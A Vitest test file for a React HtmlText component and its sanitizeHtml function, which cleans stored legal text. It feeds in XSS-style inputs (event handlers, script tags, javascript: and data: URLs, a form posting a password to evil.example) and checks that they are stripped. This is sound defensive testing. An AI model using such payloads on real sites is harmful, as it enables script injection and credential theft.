import { fireEvent, render, screen, waitFor } from '@testing-library/react';
import { afterEach, describe, expect, test, vi } from 'vitest';
import { LauncherUtils } from '@/core/utils/launcher-utils';
import { HtmlText, sanitizeHtml } from './html-text';

afterEach(() => {
  vi.restoreAllMocks();
  delete (window as { pwned?: boolean }).pwned;
});

describe('HtmlText', () => {
  test('stored markup keeps its text and structure but nothing that runs', async () => {
    const stored = [
      '<h2>Condiciones</h2>',
      '<p onclick="window.pwned = true">Texto <b>legal</b></p>',
      '<script>window.pwned = true</script>',
      '<img src="x" onerror="window.pwned = true">',
      '<a href="javascript:window.pwned = true">truco</a>',
      '<iframe src="https://example.com"></iframe>',
    ].join('');
    const { container } = render(<HtmlText text={stored} />);
    await new Promise((resolve) => setTimeout(resolve, 20));

    expect(screen.getByRole('heading', { name: 'Condiciones' })).toBeInTheDocument();
    expect(container.textContent).toContain('Texto legal');
    expect(container.querySelector('script, iframe, [onclick], [onerror]')).toBeNull();
    expect(container.querySelector('a')?.getAttribute('href') ?? null).toBeNull();
    fireEvent.click(screen.getByText('Texto', { exact: false }));
    expect((window as { pwned?: boolean }).pwned).toBeUndefined();
  });

  test.each([
    ['https://bocadia.example/privacidad', 'https://bocadia.example/privacidad'],
    ['mailto:hola@bocadia.example', 'mailto:hola@bocadia.example'],
  ])('a tapped link %s goes to the launcher, not to the app', (href, opened) => {
    const open = vi.spyOn(LauncherUtils, 'openUrl').mockResolvedValue(true);
    render(<HtmlText text={`<p><a href="${href}">enlace</a></p>`} />);
    const link = screen.getByRole('link', { name: 'enlace' });
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(open).toHaveBeenCalledWith(opened);
  });

  test('a link the launcher cannot open is logged and leaves the screen as it is', () => {
    const open = vi.spyOn(LauncherUtils, 'openUrl').mockResolvedValue(true);
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => {});
    render(<HtmlText text={'<p><a href="ftp://files.example/doc">doc</a></p>'} />);
    fireEvent.click(screen.getByRole('link', { name: 'doc' }));
    expect(open).not.toHaveBeenCalled();
    expect(debug).toHaveBeenCalledWith('Could not launch ftp://files.example/doc');
  });

  test.each([
    [false, ['Could not launch https://bocadia.example/privacidad']],
    [true, []],
  ])('a link the platform opened=%s is logged only when it failed to open', async (opened, logged) => {
    const open = vi.spyOn(LauncherUtils, 'openUrl').mockResolvedValue(opened);
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => {});
    render(<HtmlText text={'<p><a href="https://bocadia.example/privacidad">privacidad</a></p>'} />);
    fireEvent.click(screen.getByRole('link', { name: 'privacidad' }));
    await waitFor(() => expect(open).toHaveBeenCalledTimes(1));
    await open.mock.results[0]?.value;
    expect(debug.mock.calls.map(([message]) => message)).toEqual(logged);
  });
});

describe('sanitizeHtml keeps only what a legal text needs', () => {
  test.each([
    [
      'a form that posts a typed password elsewhere',
      '<form action="https://evil.example/steal" method="post"><p>Clave</p><input type="password" name="p"><button>Enviar</button></form>',
      '<p>Clave</p>Enviar',
    ],
    [
      'an image map area that navigates away',
      '<map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example"></map><p>Texto</p>',
      '<p>Texto</p>',
    ],
    [
      'an overlay drawn with an inline style',
      '<p style="position:fixed;inset:0;z-index:99999;background:red">Oferta</p>',
      '<p>Oferta</p>',
    ],
    ['a global style sheet', '<style>body{display:none}</style><p>Texto</p>', '<p>Texto</p>'],
    [
      'a tracking pixel',
      '<p>Texto<img src="https://tracker.example/p.gif" width="1" height="1"></p>',
      '<p>Texto</p>',
    ],
    [
      'a style sheet link',
      '<link rel="stylesheet" href="https://evil.example/x.css"><p>Texto</p>',
      '<p>Texto</p>',
    ],
    [
      'a page redirect',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>Texto</p>',
      '<p>Texto</p>',
    ],
    [
      'a base address',
      '<base href="https://evil.example/"><a href="https://ok.example">ok</a>',
      '<a href="https://ok.example">ok</a>',
    ],
    [
      'an svg with its own link',
      '<svg><a href="https://evil.example"><text>x</text></a></svg><p>Texto</p>',
      '<p>Texto</p>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>Texto</p>', '<p>Texto</p>'],
    [
      'a video that loads',
      '<video src="https://evil.example/v.mp4" autoplay></video><p>Texto</p>',
      '<p>Texto</p>',
    ],
    ['an id that shadows a global', '<p id="configure" class="overlay" data-x="1">Texto</p>', '<p>Texto</p>'],
    [
      'a link that opens its own window',
      '<a href="https://ok.example" target="_blank">ok</a>',
      '<a href="https://ok.example">ok</a>',
    ],
    ['a script address', '<a href="java&#09;script:alert(1)">x</a>', '<a>x</a>'],
    ['a data address', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
  ])('drops %s', (_, stored, kept) => {
    expect(sanitizeHtml(stored)).toBe(kept);
  });

  test('keeps headings, paragraphs, lists, tables, emphasis, links and line breaks', () => {
    const legal = [
      '<h1>Aviso</h1><h3>1. Datos</h3><p>Uno<br>dos <strong>tres</strong> <em>cuatro</em> <b>b</b> <i>i</i> <u>u</u></p>',
      '<ul><li>a</li></ul><ol start="3"><li>b</li></ol>',
      '<table><caption>Plazos</caption><thead><tr><th scope="col">Dato</th></tr></thead><tbody><tr><td colspan="2">Email</td></tr></tbody></table>',
      '<p><a href="https://bocadia.example/privacidad" title="Privacidad">web</a> <a href="mailto:hola@bocadia.example">correo</a> <a href="tel:+34973000000">teléfono</a></p>',
    ].join('');
    expect(sanitizeHtml(legal)).toBe(legal);
  });
});
